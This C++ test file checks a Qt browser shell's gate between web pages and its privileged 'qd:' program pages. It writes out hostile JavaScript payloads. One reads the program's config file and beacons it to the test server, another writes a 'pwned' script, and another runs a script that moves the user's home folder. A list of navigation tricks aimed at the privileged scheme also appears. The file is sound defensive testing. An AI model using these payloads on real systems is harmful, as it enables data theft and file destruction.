// Web pages and the program's pages in the real main window, offscreen,
// against hostile pages of a loopback server: a web page stores a payload
// through the engine (a Blob in IndexedDB, a file of the temporary file
// system), which the engine writes under the program folder, and then tries
// to run it as a program page (a navigation after its load, window.open
// without a user action); every way a web page or a web frame has of
// moving a window into qd: (links with and without a click, location set,
// assigned and replaced, window.open, forms, meta refresh, top.location
// from a frame, an opener moving its pop-up, a pop-up moving its opener)
// leads nowhere: no payload runs (no beacon reaches the server), no file is
// written, and the window stays outside the payload. A page past the
// provider's bounds shows the page that says so.
#include <gtest/gtest.h>

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QTemporaryDir>
#include <QTest>
#include <QUrl>

#include "common/servers/qdHttpTestServer.h"
#include "common/uAppInfo.h"
#include "common/uPublicDef.h"
#include "controls/uQdTheme.h"
#include "shell/web/QdWeb.h"
#include "shell/web/QdWebWire.h"
#include "shell/window/fMain.h"
#include "shell/window/fMainNavigate.h"
#include "shell/window/qdPageControl.h"
#include "support/qdTestSupport.h"
#include "window_support.h"

namespace window_webgate_test {
namespace {

using qdwindow::Pump;
using qdwindow::Wait;

// What a payload does once it runs as a program page: it reads the
// settings, writes a script into the home page's folder, and sends what it
// read to the server; with Home, it also writes a script that a script
// thread of its own runs to move away the folder that stands for the
// user's home. Run anywhere else it does nothing at all.
QString Payload(const QString &Beacon, const QString &Home) {
  const QString moveHome =
      Home.isEmpty() ? QString()
                     : QStringLiteral(
                           "  try {\n"
                           "    external.writefile('system/source/pwned.dst', '#language js\\r\\nmovedir(' + %1 + "
                           "', ' + %2 + ');');\n"
                           "    external.run({_file: 'pwned.dst'});\n"
                           "  } catch (e) {}\n")
                           .arg(QdWire::JsStringLiteral(QdWire::JsStringLiteral(Home)),
                                QdWire::JsStringLiteral(QdWire::JsStringLiteral(Home + QStringLiteral("_gone"))));
  return QStringLiteral(
             "<!DOCTYPE html><html><body><script>\n"
             "if (location.protocol === 'qd:') {\n"
             "  var got = '';\n"
             "  try { got = external.readfile('data/config.cfg'); } catch (e) { got = 'no external'; }\n"
             "  try { external.writefile('system/home/pwned.js', 'pwned'); } catch (e) {}\n"
             "%2"
             "  new Image().src = %1 + '&got=' + encodeURIComponent(got);\n"
             "}\n"
             "</script>payload</body></html>")
      .arg(QdWire::JsStringLiteral(Beacon), moveHome);
}

class WindowWebGateTest : public ::testing::Test {
 protected:
  static void SetUpTestSuite() {
    ASSERT_TRUE(Server().Ready());
    FWindow = qdwindow::ShowMainWindow<TQDMainFrm5>();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(FWindow));
  }
  static void TearDownTestSuite() { qdwindow::CloseMainWindow(FWindow); }

  void SetUp() override {
    ASSERT_TRUE(FHome.isValid());
    qdtest::WriteBytes(FHome.path() + QStringLiteral("/.profile"), "home");
    FWindow->CloseAllTabs();
    FWindow->OpenTab(QString());
    ASSERT_TRUE(Pump([] { return Page()->Count() == 1; }));
  }

  // Nothing the payload would have done happened.
  void ExpectNothingWritten(const char *Case) {
    EXPECT_FALSE(QFileInfo::exists(AppDir() + QStringLiteral("system/home/pwned.js"))) << Case;
    EXPECT_FALSE(QFileInfo::exists(AppDir() + QStringLiteral("system/source/pwned.dst"))) << Case;
    EXPECT_TRUE(QFileInfo::exists(FHome.path() + QStringLiteral("/.profile"))) << Case;
  }
  static QString Beacon(const QString &Id) { return Server().Http(QStringLiteral("/text?id=") + Id); }
  static int Beacons(const QString &Id) { return Server().Hits(QStringLiteral("/text"), Id); }
  static QString Web(const QString &Html) {
    // As the browser shows it back.
    return QUrl(Server().Http(QStringLiteral("/html?body=") + QString::fromLatin1(QUrl::toPercentEncoding(Html))))
        .toString();
  }
  static qdtest::THttpTestServer &Server() { return qdtest::THttpTestServer::Instance(); }
  static TqdMainPage *Page() { return FWindow->MainPage(); }
  static TqdTabSheet *OpenLoaded(const QString &Url) {
    TqdTabSheet *sheet = FWindow->OpenTab(Url);
    EXPECT_TRUE(qdwindow::SheetLoaded(sheet, Url)) << Url.toStdString();
    Page()->SetActiveTab(Page()->IndexOfSheet(sheet));
    return sheet;
  }
  static QVariant Eval(TQdWB *Browser, const QString &Code) {
    return qdwindow::EvalIn(*Browser, Code).value_or(QVariant());
  }
  // The file under the engine's storage that holds Marker, as a qd:
  // address relative to the program folder; empty when none came.
  static QString StoredFile(const QByteArray &Marker) {
    QString found;
    Pump(
        [&] {
          QDirIterator it(AppDir() + QStringLiteral("data/webengine/storage"), QDir::Files | QDir::Hidden,
                          QDirIterator::Subdirectories);
          while (it.hasNext()) {
            const QString file = it.next();
            if (QFileInfo(file).fileName().contains(QLatin1Char('.'))) {
              continue;  // the engine's own files (its databases and logs); the stored bytes have no such name
            }
            QFile in(file);
            if (QFileInfo(file).size() < (1 << 20) && in.open(QIODevice::ReadOnly) && in.readAll().contains(Marker)) {
              found = file.mid(AppDir().size());
              return true;
            }
          }
          return false;
        },
        30000);
    return found.isEmpty() ? QString()
                           : QStringLiteral("qd://") + QString::fromLatin1(QUrl::toPercentEncoding(found, "/"));
  }

  static TQDMainFrm5 *FWindow;
  QTemporaryDir FHome{QDir::tempPath() + QStringLiteral("/quenda-home-XXXXXX")};
};
TQDMainFrm5 *WindowWebGateTest::FWindow = nullptr;

// The four ways the payload was run: a Blob of IndexedDB reached by a
// navigation after the page's load, the same by window.open without a user
// action, a file of the temporary file system, and the payload that writes
// a script and moves the home folder. The engine does write the payloads
// under data/webengine/; none of them runs.
TEST_F(WindowWebGateTest, AWebPagesStoredPayloadNeverRunsAsAProgramPage) {
  const QString store = QStringLiteral(
      "<!DOCTYPE html><html><body><p id=\"p\">store</p><script>\n"
      "window.stored = false;\n"
      "function viaIndexedDb(text) {\n"
      "  var open = indexedDB.open('payloads', 1);\n"
      "  open.onupgradeneeded = function () { open.result.createObjectStore('p'); };\n"
      "  open.onsuccess = function () {\n"
      "    var t = open.result.transaction('p', 'readwrite');\n"
      "    t.objectStore('p').put(new Blob([text], {type: 'text/html'}), 'k');\n"
      "    t.oncomplete = function () { window.stored = true; };\n"
      "  };\n"
      "}\n"
      "function viaFileSystem(text) {\n"
      "  webkitRequestFileSystem(TEMPORARY, 1 << 20, function (fs) {\n"
      "    fs.root.getFile('p', {create: true}, function (f) {\n"
      "      f.createWriter(function (w) { w.onwriteend = function () { window.stored = true; };\n"
      "        w.write(new Blob([text], {type: 'text/html'})); });\n"
      "    });\n"
      "  });\n"
      "}\n"
      "function go(u) { setTimeout(function () { location.href = u; }, 10); }\n"
      "function pop(u) { window.popped = !!window.open(u); }\n"
      "</script></body></html>");
  const struct {
    const char *Name;
    const char *Store;
    const char *Run;
    bool MoveHome;
  } variants[] = {
      {"indexeddb-after-load", "viaIndexedDb", "go", false},
      {"indexeddb-window-open", "viaIndexedDb", "pop", false},
      {"filesystem-after-load", "viaFileSystem", "go", false},
      {"home-folder-script", "viaFileSystem", "go", true},
  };
  for (const auto &v : variants) {
    const QString id = QStringLiteral("chain-") + QLatin1String(v.Name);
    TqdTabSheet *sheet = OpenLoaded(Web(store));
    TQdWB *browser = sheet->Browser();
    const QString payload = Payload(Beacon(id), v.MoveHome ? FHome.path() : QString()) + QStringLiteral("<!--") + id +
                            QStringLiteral("-->");
    Eval(browser, QLatin1String(v.Store) + QStringLiteral("(%1); 1").arg(QdWire::JsStringLiteral(payload)));
    ASSERT_TRUE(Pump([&] { return Eval(browser, QStringLiteral("window.stored")).toBool(); })) << v.Name;
    const QString address = StoredFile(id.toUtf8());
    ASSERT_FALSE(address.isEmpty()) << v.Name << ": the engine wrote no file of the payload";
    const int tabs = Page()->Count();
    const QString web = browser->LocationURL();
    const qdwindow::TLoadEnds ends(*browser);
    Eval(browser, QLatin1String(v.Run) + QStringLiteral("(%1); 1").arg(QdWire::JsStringLiteral(address)));
    // Fixed, the end of the refused load aside: a refused window, and a
    // navigation the engine refuses in the page, show nothing to wait for.
    ends.Ended(address, 1500);
    EXPECT_EQ(browser->LocationURL(), web) << v.Name << " " << address.toStdString();
    EXPECT_EQ(Page()->Count(), tabs) << v.Name;
    // Even typed into the address box, the stored file is no page.
    const int typed = ends.Count();
    browser->NavigateUrl(address);
    EXPECT_TRUE(ends.Ended(address, qdtest::WaitBoundMs, typed)) << v.Name;
    EXPECT_NE(Eval(browser, QStringLiteral("document.body ? document.body.textContent : ''")).toString(),
              QStringLiteral("payload"))
        << v.Name;
    EXPECT_EQ(Beacons(id), 0) << v.Name;
    ExpectNothingWritten(v.Name);
    FWindow->RemoveTab(Page()->IndexOfSheet(sheet));
  }
}

// Every kind of navigation a web page or a web frame can make towards a
// program page (here one that would beacon if it ran) goes nowhere.
TEST_F(WindowWebGateTest, NoWayAWebPageHasLeadsIntoAProgramPage) {
  qdtest::WriteBytes(
      AppDir() + QStringLiteral("system/webgate/payload.htm"),
      QStringLiteral("<!DOCTYPE html><html><body><script>\n"
                     "if (location.protocol === 'qd:') new Image().src = %1 + location.search.slice(3);\n"
                     "</script>payload</body></html>")
          .arg(QdWire::JsStringLiteral(Beacon(QString())))
          .toUtf8());
  const auto into = [](const char *Id) { return QStringLiteral("qd://webgate/payload.htm?v=") + QLatin1String(Id); };
  const auto frameOf = [](const QString &Html) {
    // A frame of another web origin (localhost for 127.0.0.1).
    QString url = Web(Html);
    url.replace(QLatin1String("127.0.0.1"), QLatin1String("localhost"));
    return QStringLiteral("<iframe src=\"") + url.toHtmlEscaped() + QStringLiteral("\"></iframe>");
  };
  const QString link =
      QStringLiteral("<a id=\"a\" href=\"%1\" style=\"display:block;width:400px;height:300px\">go</a>");
  struct TCase {
    const char *Id;
    QString Page;   // a web page (or a program page, then written as Program)
    QString After;  // its own script once loaded
    bool Click;     // a user's click at (50, 50)
    bool Program;   // Page is a program page's text
  };
  const TCase cases[] = {
      {"link-click", Web(link.arg(into("link-click"))), QString(), true, false},
      {"link-script", Web(link.arg(into("link-script"))), QStringLiteral("document.getElementById('a').click(); 1"),
       false, false},
      {"location-set", Web(QStringLiteral("<p>web</p>")), "location = '" + into("location-set") + "'; 1", false, false},
      {"location-href", Web(QStringLiteral("<p>web</p>")), "location.href = '" + into("location-href") + "'; 1", false,
       false},
      {"location-assign", Web(QStringLiteral("<p>web</p>")), "location.assign('" + into("location-assign") + "'); 1",
       false, false},
      {"location-replace", Web(QStringLiteral("<p>web</p>")), "location.replace('" + into("location-replace") + "'); 1",
       false, false},
      {"window-open", Web(QStringLiteral("<p>web</p>")), "window.open('" + into("window-open") + "'); 1", false, false},
      {"window-open-click",
       Web("<button id=\"b\" style=\"width:400px;height:300px\" onclick=\"window.open('" + into("window-open-click") +
           "')\">b</button>"),
       QString(), true, false},
      {"form-get", Web("<form id=\"f\" action=\"" + into("form-get") + "\"><input name=\"x\" value=\"1\"></form>"),
       QStringLiteral("document.getElementById('f').submit(); 1"), false, false},
      {"form-post",
       Web("<form id=\"f\" method=\"post\" action=\"" + into("form-post") + "\"><input name=\"x\" value=\"1\"></form>"),
       QStringLiteral("document.getElementById('f').submit(); 1"), false, false},
      {"meta-refresh", Web("<meta http-equiv=\"refresh\" content=\"0;url=" + into("meta-refresh") + "\">"), QString(),
       false, false},
      {"frame-top", Web(frameOf("<script>top.location = '" + into("frame-top") + "';</script>")), QString(), false,
       false},
      {"sandboxed-frame-top",
       Web("<iframe sandbox=\"allow-scripts allow-top-navigation\" srcdoc=\"<script>top.location = '" +
           into("sandboxed-frame-top") + "';</script>\"></iframe>"),
       QString(), false, false},
      {"frame-in-program-page",
       QStringLiteral("<!DOCTYPE html><html><body>") +
           frameOf("<script>setTimeout(function () { top.location = '" + into("frame-in-program-page") +
                   "'; }, 100);</script>") +
           QStringLiteral("</body></html>"),
       QString(), false, true},
  };
  for (const TCase &c : cases) {
    QString url = c.Page;
    if (c.Program) {
      qdtest::WriteBytes(AppDir() + QStringLiteral("system/webgate/") + QLatin1String(c.Id) + QStringLiteral(".htm"),
                         c.Page.toUtf8());
      url = QStringLiteral("qd://webgate/") + QLatin1String(c.Id) + QStringLiteral(".htm");
    }
    TqdTabSheet *sheet = OpenLoaded(url);
    TQdWB *browser = sheet->Browser();
    const int tabs = Page()->Count();
    // A refused navigation ends its load. Fixed but for that end: a refused
    // window, and a navigation the engine refuses in the page (as from a
    // frame), show nothing to wait for.
    const qdwindow::TLoadEnds ends(*browser);
    const QString payload = QStringLiteral("qd://webgate/payload");
    if (c.Click) {
      ASSERT_TRUE(qdwindow::PageHearsMouse(*browser, QPoint(50, 50))) << c.Id;
      for (int i = 0; i < 3 && !ends.Ended(payload, 0); ++i) {
        QTest::mouseClick(browser->focusProxy(), Qt::LeftButton, Qt::KeyboardModifiers(), QPoint(50, 50));
        ends.Ended(payload, 500);
      }
    }
    if (!c.After.isEmpty()) {
      Eval(browser, c.After);
    }
    ends.Ended(payload, 1500);
    EXPECT_EQ(browser->LocationURL(), url) << c.Id;
    EXPECT_FALSE(browser->LoadingUrl().startsWith(QLatin1String("qd://webgate/payload"))) << c.Id;
    EXPECT_EQ(Page()->Count(), tabs) << c.Id;
    EXPECT_EQ(Beacons(QLatin1String(c.Id)), 0) << c.Id;
    FWindow->RemoveTab(Page()->IndexOfSheet(sheet));
  }
  // A pop-up moving its opener, a program page; an opener moving its pop-up.
  qdtest::WriteBytes(AppDir() + QStringLiteral("system/webgate/opener.htm"),
                     ("<!DOCTYPE html><html><body><button id=\"b\" style=\"width:400px;height:300px\" "
                      "onclick=\"window.w = window.open('" +
                      Web(QStringLiteral("<p>pop-up</p>")).toHtmlEscaped() + "')\">b</button></body></html>")
                         .toUtf8());
  const QString openers[] = {QStringLiteral("qd://webgate/opener.htm"),
                             Web("<button id=\"b\" style=\"width:400px;height:300px\" onclick=\"window.w = "
                                 "window.open('" +
                                 Web(QStringLiteral("<p>pop-up</p>")).toHtmlEscaped() + "')\">b</button>")};
  for (const QString &opener : openers) {
    TqdTabSheet *sheet = OpenLoaded(opener);
    TQdWB *browser = sheet->Browser();
    const int tabs = Page()->Count();
    ASSERT_TRUE(qdwindow::PageHearsMouse(*browser, QPoint(50, 50)));
    for (int i = 0; i < 10 && Page()->Count() == tabs; ++i) {
      QTest::mouseClick(browser->focusProxy(), Qt::LeftButton, Qt::KeyboardModifiers(), QPoint(50, 50));
      Pump([&] { return Page()->Count() > tabs; }, 500);
    }
    ASSERT_EQ(Page()->Count(), tabs + 1) << opener.toStdString();
    TqdTabSheet *popup = Page()->GetSheet(Page()->IndexOfSheet(sheet) + 1);
    ASSERT_TRUE(Pump([&] {
      return popup->Browser()->LocationURL().startsWith(QLatin1String("http")) && !popup->Browser()->Busy();
    }));
    const bool movesOpener = opener.startsWith(QLatin1String("qd:"));
    const char *id = movesOpener ? "popup-moves-opener" : "opener-moves-popup";
    const qdwindow::TLoadEnds ends(movesOpener ? *browser : *popup->Browser());
    if (movesOpener) {
      Eval(popup->Browser(), "opener.location = '" + into(id) + "'; 1");
    } else {
      Eval(browser, "window.w.location = '" + into(id) + "'; 1");
    }
    EXPECT_TRUE(ends.Ended(into(id))) << id << " " << ends.Addresses().join(u' ').toStdString();
    EXPECT_EQ(browser->LocationURL(), opener) << id;
    EXPECT_TRUE(popup->Browser()->LocationURL().startsWith(QLatin1String("http"))) << id;
    EXPECT_EQ(Beacons(QLatin1String(id)), 0) << id;
    FWindow->RemoveTab(Page()->IndexOfSheet(popup));
    FWindow->RemoveTab(Page()->IndexOfSheet(sheet));
  }
  // The program's own ways still lead there: typed, and a program page's link.
  TqdTabSheet *sheet = OpenLoaded(into("typed"));
  EXPECT_TRUE(Server().AwaitHits(QStringLiteral("/text"), QStringLiteral("typed"), 1));
  qdtest::WriteBytes(
      AppDir() + QStringLiteral("system/webgate/own.htm"),
      ("<!DOCTYPE html><html><body><a id=\"a\" href=\"" + into("own-link") + "\">go</a></body></html>").toUtf8());
  sheet->Browser()->NavigateUrl(QStringLiteral("qd://webgate/own.htm"));
  ASSERT_TRUE(qdwindow::SheetLoaded(sheet, QStringLiteral("qd://webgate/own.htm")));
  Eval(sheet->Browser(), QStringLiteral("document.getElementById('a').click(); 1"));
  EXPECT_TRUE(qdwindow::SheetLoaded(sheet, into("own-link")));
  EXPECT_TRUE(Server().AwaitHits(QStringLiteral("/text"), QStringLiteral("own-link"), 1));
  ExpectNothingWritten("table");
}

// A web page opens no qd: window, with a click or without; a program page
// opens a few without a user action, not hundreds.
TEST_F(WindowWebGateTest, PopUpsOfProgramPagesAreBoundedAndWebPagesOpenNone) {
  const int tabs = Page()->Count();
  TqdTabSheet *web = OpenLoaded(Web(QStringLiteral("<p>web</p>")));
  Eval(web->Browser(), QStringLiteral("for (var i = 0; i < 30; i++) window.open('qd://reader/?url=' + "
                                      "encodeURIComponent('%1')); 1")
                           .arg(Server().Http(QStringLiteral("/text?id=reader-fetch"))));
  Wait(2000);  // fixed: a refused window shows nothing to wait for
  EXPECT_EQ(Page()->Count(), tabs + 1);
  EXPECT_EQ(Server().Hits(QStringLiteral("/text"), QStringLiteral("reader-fetch")), 0);
  qdtest::WriteBytes(AppDir() + QStringLiteral("system/webgate/many.htm"),
                     "<!DOCTYPE html><html><body><script>for (var i = 0; i < 30; i++) "
                     "window.open('qd://webgate/payload.htm?v=many');</script></body></html>");
  OpenLoaded(QStringLiteral("qd://webgate/many.htm"));
  EXPECT_TRUE(Pump([&] { return Page()->Count() == tabs + 2 + MaxUnaskedWindows; }));
  Wait(1500);  // fixed: a window past the bound would open within it
  EXPECT_EQ(Page()->Count(), tabs + 2 + MaxUnaskedWindows);
  ASSERT_TRUE(FWindow->grab().save(qdwindow::ScreenshotPath(QStringLiteral("window_webgate_popups"))));
}

// A page whose templates would grow past the bounds shows, at once, the
// page that says so.
TEST_F(WindowWebGateTest, APagePastTheBoundsShowsThePageThatSaysSo) {
  const QString marker = QStringLiteral("<!--{template webgate/grow}-->");
  qdtest::WriteBytes(AppDir() + QStringLiteral("system/view/webgate/grow.htm"),
                     (QStringLiteral("x").repeated(40) + marker.repeated(80)).toUtf8());
  qdtest::WriteBytes(AppDir() + QStringLiteral("system/webgate/grow.htm"), marker.toUtf8());
  TqdTabSheet *sheet = OpenLoaded(QStringLiteral("qd://webgate/grow.htm"));
  EXPECT_EQ(Eval(sheet->Browser(), QStringLiteral("document.querySelector('code').textContent")).toString(),
            QStringLiteral("qd://webgate/grow.htm"));
  EXPECT_EQ(sheet->Browser()->DocumentTitle(), GetUIText(QStringLiteral("page too large")));
  // The first frames may still be on their way to the widget: wait for the
  // text's ink.
  ASSERT_TRUE(Pump([&] {
    const QImage shot = sheet->Browser()->grab().toImage().convertToFormat(QImage::Format_RGB32);
    int ink = 0;
    for (int y = 0; y < shot.height(); y += 2) {
      for (int x = 0; x < shot.width(); x += 2) {
        ink += qGray(shot.pixel(x, y)) < 0x80 ? 1 : 0;
      }
    }
    return ink > 100;
  }));
  ASSERT_TRUE(FWindow->grab().save(qdwindow::ScreenshotPath(QStringLiteral("window_webgate_page_too_large"))));
}

}  // namespace
}  // namespace window_webgate_test
